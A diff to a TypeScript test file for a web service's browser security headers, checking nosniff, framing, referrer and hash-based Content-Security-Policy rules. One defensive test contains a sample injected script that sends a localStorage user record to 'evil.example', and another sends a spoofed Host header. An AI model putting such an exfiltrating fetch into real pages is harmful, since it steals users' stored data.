@@ -1,4 +1,5 @@
 import assert from 'node:assert/strict';
+import crypto from 'node:crypto';
 import fs from 'node:fs';
 import http from 'node:http';
 import net from 'node:net';
@@ -7,6 +8,7 @@ import path from 'node:path';
 import { afterEach, describe, it } from 'node:test';
 import type { Config } from '../config.ts';
 import { openDatabase } from '../db/database.ts';
+import { inlineCode } from '../headers.ts';
 import { Outbox } from '../outbox.ts';
 import {
   DEPARTMENT_EMAILS,
@@ -566,6 +568,178 @@ describe('connection floods', () => {
     kept.socket.destroy();
     silent.socket.destroy();
   });
+});
+
+describe('browser headers', () => {
+  const EARLY = "window.early = fetch('settings.json');";
+  const LOADER = "document.querySelectorAll('link[data-media]').forEach(function (l) { l.media = 'all'; });";
+  const HANDLER = "this.media='all'";
+  const page = (early: string) =>
+    `<!doctype html><html><head><script>${early}</script>` +
+    "<!-- <script>alert('left out')</script> -->" +
+    `<link rel="stylesheet" href="styles.css" media="print" onload="${HANDLER}">` +
+    '<script src="main.js" type="module"></script></head>' +
+    `<body><p title="a > b">App</p><script>${LOADER}</script></body></html>`;
+  const hash = (code: string) => `'sha256-${crypto.createHash('sha256').update(code).digest('base64')}'`;
+  const directives = (policy: unknown) =>
+    new Map(
+      String(policy)
+        .split(';')
+        .map((directive) => directive.trim().split(/\s+/))
+        .map(([name = '', ...sources]) => [name, sources]),
+    );
+
+  let www: string;
+  const startWithApp = async (early = EARLY) => {
+    www ??= fs.mkdtempSync(path.join(os.tmpdir(), 'tarnel-www-'));
+    fs.writeFileSync(path.join(www, 'index.html'), page(early));
+    fs.writeFileSync(path.join(www, 'main.js'), 'export {};');
+    fs.writeFileSync(
+      path.join(www, 'settings.json'),
+      JSON.stringify({ serviceBaseUrl: 'https://service.tarnel.example', formSigningKey: 'k' }),
+    );
+    return startService({ wwwDir: www });
+  };
+  afterEach(() => {
+    if (www) fs.rmSync(www, { recursive: true, force: true });
+    www = undefined!;
+  });
+
+  it('each kind of answer forbids sniffing, framing and referrers, and carries the policy of the app or the console', async () => {
+    service = await startWithApp();
+    const base = await listen(service);
+    const user = await newUser(service.app);
+    const asked: [string, () => Promise<Headers | Record<string, unknown>>, 'app' | 'dev' | 'none'][] = [
+      ['the app', () => fetched('/'), 'app'],
+      ['a file of the app', () => fetched('/main.js'), 'app'],
+      ['settings.json', () => fetched('/settings.json'), 'app'],
+      ['a picture', () => fetched('/media/news-bas.svg'), 'app'],
+      ['an operation', () => fetched(`/api/user/getGroups/?${encodePairs(signedIn(user))}`), 'app'],
+      ['a refused operation', () => fetched('/api/user/getGroups/'), 'app'],
+      ['HEAD on an operation', () => fetched('/api/user/getGroups/', { method: 'HEAD' }), 'app'],
+      [
+        'a form post',
+        () =>
+          fetched('//send_sms.php', {
+            method: 'POST',
+            headers: { 'content-type': FORM_CONTENT_TYPE },
+            body: 'action=send',
+          }),
+        'app',
+      ],
+      ['an unknown address', () => fetched('/nowhere'), 'app'],
+      ['a malformed address', () => fetched('/api/user/getGroups%ZZ/'), 'none'],
+      ['the dev console', () => fetched('/dev/'), 'dev'],
+      ['the dev console named twice-slashed', () => fetched('//dev/'), 'dev'],
+      ['the dev API', () => fetched('/dev/api/users'), 'dev'],
+      [
+        'a dev address refused for its name',
+        () => fetched('/dev/api/users', { headers: { host: 'evil.example' } }),
+        'dev',
+      ],
+      ['the push stream', () => fetched('/dev/push/stream'), 'dev'],
+      ['an unreadable request', () => raw('GET /\x01 HTTP/1.1\r\n\r\n'), 'none'],
+      ['a request without Host', () => raw('GET / HTTP/1.1\r\nConnection: close\r\n\r\n'), 'app'],
+    ];
+    async function fetched(url: string, init: RequestInit = {}) {
+      const abort = new AbortController();
+      const response = await fetch(`${base}${url}`, { ...init, signal: abort.signal });
+      abort.abort();
+      return response.headers;
+    }
+    function raw(text: string) {
+      return new Promise<Record<string, unknown>>((resolve) => {
+        const socket = net.connect(Number(new URL(base).port), '127.0.0.1', () => socket.write(text));
+        let data = '';
+        socket.setEncoding('utf8');
+        socket.on('data', (chunk) => (data += String(chunk)));
+        socket.on('end', () =>
+          resolve(
+            Object.fromEntries(
+              data
+                .split('\r\n\r\n')[0]!
+                .split('\r\n')
+                .slice(1)
+                .map((line) => [line.split(':')[0]!.toLowerCase(), line.slice(line.indexOf(':') + 1).trim()]),
+            ),
+          ),
+        );
+      });
+    }
+    const header = (headers: Headers | Record<string, unknown>, name: string) =>
+      headers instanceof Headers ? headers.get(name) : headers[name];
+    for (const [what, ask, policy] of asked) {
+      const headers = await ask();
+      assert.deepEqual(
+        ['x-content-type-options', 'referrer-policy', 'x-frame-options'].map((name) => header(headers, name)),
+        ['nosniff', 'no-referrer', 'DENY'],
+        what,
+      );
+      const csp = directives(header(headers, 'content-security-policy'));
+      assert.deepEqual(csp.get('frame-ancestors'), ["'none'"], `${what}: framing`);
+      assert.deepEqual(csp.get('default-src'), [policy === 'app' ? "'self'" : "'none'"], `${what}: policy`);
+      assert.equal(csp.has('script-src'), policy !== 'none', `${what}: scripts`);
+    }
+  });
+
+  it('the app’s policy allows the inline scripts and handler of the index.html served, by hash, and nothing else inline', async () => {
+    service = await startWithApp();
+    const base = await listen(service);
+    const policy = directives((await fetch(`${base}/`)).headers.get('content-security-policy'));
+    assert.deepEqual(
+      [...policy.get('script-src')!].sort(),
+      ["'self'", "'unsafe-hashes'", hash(EARLY), hash(LOADER), hash(HANDLER)].sort(),
+    );
+    const services = ["'self'", base, 'https://service.tarnel.example'];
+    assert.deepEqual(policy.get('connect-src'), services);
+    assert.deepEqual(policy.get('img-src'), ["'self'", 'data:', ...services.slice(1)]);
+    for (const [name, sources] of [
+      ['default-src', ["'self'"]],
+      ['worker-src', ["'self'"]],
+      ['manifest-src', ["'self'"]],
+      ['object-src', ["'none'"]],
+      ['base-uri', ["'self'"]],
+      ['frame-ancestors', ["'none'"]],
+    ] as const) {
+      assert.deepEqual(policy.get(name), sources, name);
+    }
+  });
+
+  it('a page whose inline script was changed is not allowed by the hash of the one served before', async () => {
+    service = await startWithApp();
+    const injected = `${EARLY} fetch('https://evil.example/?' + localStorage.getItem('record:User'));`;
+    const changed = await startWithApp(injected);
+    const policyOf = async (running: TestService) =>
+      (await running.app.inject({ method: 'GET', url: '/' })).headers['content-security-policy'];
+    try {
+      const old = String(await policyOf(service));
+      assert.ok(old.includes(hash(EARLY)));
+      assert.ok(!old.includes(hash(injected)), 'the policy made from the page as it was');
+      const now = String(await policyOf(changed));
+      assert.ok(now.includes(hash(injected)) && !now.includes(hash(EARLY)), 'a service started on the new page');
+      assert.ok(!/'unsafe-inline'/.test(directives(now).get('script-src')!.join(' ')));
+    } finally {
+      await changed.close();
+    }
+  });
+
+  const pages: [string, string, string[], string[]][] = [
+    ['an inline script and one from a file', '<script>a()</script><script src="b.js"></script>', ['a()'], []],
+    ['a script left in a comment', '<!-- <script>a()</script> --><script>b()</script>', ['b()'], []],
+    ['capitals and attributes', '<SCRIPT type="module">a()</SCRIPT >', ['a()'], []],
+    ['handlers in either quotes and bare', `<img onerror="a()" onload='b()' onclick=c()>`, [], ['a()', 'b()', 'c()']],
+    [
+      'a handler with character references',
+      '<link onload="this.media=&#39;all&#39;&amp;&#x26;">',
+      [],
+      ["this.media='all'&&"],
+    ],
+    ['a ">" inside an attribute', '<p title="x > onclick=no()" onclick="yes()">', [], ['yes()']],
+    ['handler text inside a script', '<script>x = "<b onclick=no()>"</script>', ['x = "<b onclick=no()>"'], []],
+  ];
+  for (const [what, html, scripts, handlers] of pages) {
+    it(`finds the inline code of a page with ${what}`, () => assert.deepEqual(inlineCode(html), { scripts, handlers }));
+  }
 });
 
 describe('the dev console on a network', () => {
